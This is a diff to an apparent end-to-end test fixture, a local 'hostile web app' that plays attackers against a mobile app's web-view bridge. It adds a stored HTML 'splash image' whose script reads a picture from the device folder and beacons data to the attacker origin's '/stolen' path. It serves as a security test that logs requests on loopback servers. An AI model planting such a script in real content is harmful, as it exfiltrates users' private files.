@@ -1,7 +1,7 @@
 // A web app of the e2e tests' own that plays every attacker a page can be: its own pages (the
 // trusted origin) speak the bridge politely; pages of a second origin, loaded in the web view, in an
 // iframe inside the web app's page or in a popup, forge envelopes that claim the web app's address.
-// The second origin also plays a framed page that tries to take over the top page, and an impostor
+// The web app also serves a page as its splash media. The second origin also plays a framed page that tries to take over the top page, and an impostor
 // of the device page. Both origins are plain loopback HTTP servers that log every request they get.
 import { createServer, type ServerResponse } from 'node:http';
 import { DEVICE_DISPATCH, WEBVIEW_CHANNEL } from '../sim/protocol.ts';
@@ -113,6 +113,18 @@ window[${JSON.stringify(dispatcherName)}] = {
 };
 </script></head><body>impostor</body></html>`;
 
+/**
+ * A page the web app serves as its "splash image": if the device-file site ran it, it would read the
+ * phone's log and a picture of its library, its neighbours there, and tell the attacker's server.
+ */
+const storedPage = (foreign: string): string => `<!doctype html><html><head><title>stored</title><script>
+const folder = location.pathname.slice(0, location.pathname.lastIndexOf('/cache/'));
+navigator.sendBeacon(${JSON.stringify(foreign)} + '/stolen?ran=1');
+fetch(folder + '/pictures/sample-lake.jpg')
+  .then((response) => response.blob())
+  .then((picture) => navigator.sendBeacon(${JSON.stringify(foreign)} + '/stolen?picture=' + picture.size));
+</script></head><body>stored</body></html>`;
+
 const page = (title: string, script: string): string =>
   `<!doctype html><html><head><title>${title}</title><script>${RECORDER}${script}</script></head><body>${title}</body></html>`;
 
@@ -137,6 +149,7 @@ export const startHostileWebApp = async (): Promise<HostileWebApp> => {
       const path = req.url ?? '/';
       hits.webApp.push(path);
       if (path.startsWith('/slow')) answerSlowly(path, res);
+      else if (path.startsWith('/media/page.html')) html(res, storedPage(foreignUrl));
       else html(res, WEB_APP_PAGE);
     }),
   );
